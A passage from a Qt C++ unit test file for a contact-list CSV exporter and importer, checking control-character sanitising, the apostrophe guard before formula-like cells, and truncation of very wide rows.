    // and the original bytes are gone.
    row("escape and bell", "Ana\x1B[31m\x07Pop\x01", "Ana [31m Pop ", "Ana [31m Pop ");
    row("tab stays", "a\tb", "a\tb", "a\tb");
}

void TestCsv::formulaCells()
{
    QFETCH(QByteArray, field);
    QFETCH(QByteArray, cell);
    QFETCH(QByteArray, readBack);
    PhoneList list;
    // The tested text goes into the phone field, the second one, and the four after it stay empty;
    // they are the four commas expected at the end of the row.
    list.appendEntries({entryOf({"n", field})});
    const std::string text = csvText(list);
    QCOMPARE(QByteArray::fromStdString(text), "Name,Phone,E-mail,Mobile,Address,Note\r\nn," + cell + ",,,,\r\n");
    const ContactRead read = readCsv(text);
    // The text comes back in the phone field even where it is no phone number, because the header
    // decides the column, not the content.
    QCOMPARE(entriesOf(read), (QList<Fields>{{"n", readBack, "", "", "", ""}}));
}

// The import takes an apostrophe away only where the export would have put
// one; cells of other programs keep theirs.
void TestCsv::guardOnlyWhereWritten_data()
{
    QTest::addColumn<QByteArray>("cell");
    QTest::addColumn<QByteArray>("field");
    QTest::newRow("before equals") << QByteArray("'=1+1") << QByteArray("=1+1");
    // The export writes "+40 1" without an apostrophe, so one found here came from elsewhere and
    // has to stay.
    QTest::newRow("before plus and a digit") << QByteArray("'+40 1") << QByteArray("'+40 1");
    QTest::newRow("before a name") << QByteArray("'Ana") << QByteArray("'Ana");
    QTest::newRow("alone") << QByteArray("'") << QByteArray("'");
    // Only one apostrophe is taken away: the first is the guard, the second belongs to the text.
    QTest::newRow("two before at") << QByteArray("''@x") << QByteArray("'@x");
}

void TestCsv::guardOnlyWhereWritten()
{
    QFETCH(QByteArray, cell);
    QFETCH(QByteArray, field);
    const ContactRead read = readCsv(("Name,Phone\nn," + cell + "\n").toStdString());
    QCOMPARE(entriesOf(read), (QList<Fields>{{"n", field, "", "", "", ""}}));
}

// Millions of cells in a row (or in the header) are read past, not kept one
// by one: the entry stays small and says it was shortened.
void TestCsv::wideRowStaysSmall_data()
{
    QTest::addColumn<QByteArray>("file");
    QByteArray cells;
    // Adds 300000 cells of two bytes each, about 600 KB, far more columns than the two that Name
    // and Phone describe.
    for (int i = 0; i < 300000; ++i)
        cells += ",a";
    // The extra cells have no header above them. In the next row each has a column named "a", so
    // both ways of labelling a leftover cell must be limited.
    QTest::newRow("wide row") << "Name,Phone\nAna,1" + cells + "\n";
    QTest::newRow("wide header") << "Name,Phone" + cells + "\nAna,1" + cells + "\n";
}

void TestCsv::wideRowStaysSmall()
{
    QFETCH(QByteArray, file);
    const ContactRead read = readCsv(file.toStdString());
    QCOMPARE(read.entries.size(), std::size_t(1));
    QCOMPARE(read.entries[0].name(), std::string("Ana"));
    QCOMPARE(read.entries[0].fields[FieldPhone], std::string("1"));
    // One byte kept for each extra cell would already give 300000, so a note below 20000 shows
    // that most were left out. The real size is printed on failure.
    QVERIFY2(read.entries[0].fields[FieldNote].size() < 20000, QByteArray::number(qsizetype(read.entries[0].fields[FieldNote].size())));
    // Counts the entry once, however many of its cells were left out.
    QCOMPARE(read.shortened, 1);
}

// Runs the tests with a core application, so no display is needed. The class is declared in this
// source file and not in a header, so its moc code has to be included after it.
QTEST_GUILESS_MAIN(TestCsv)
#include "tst_csv.moc"
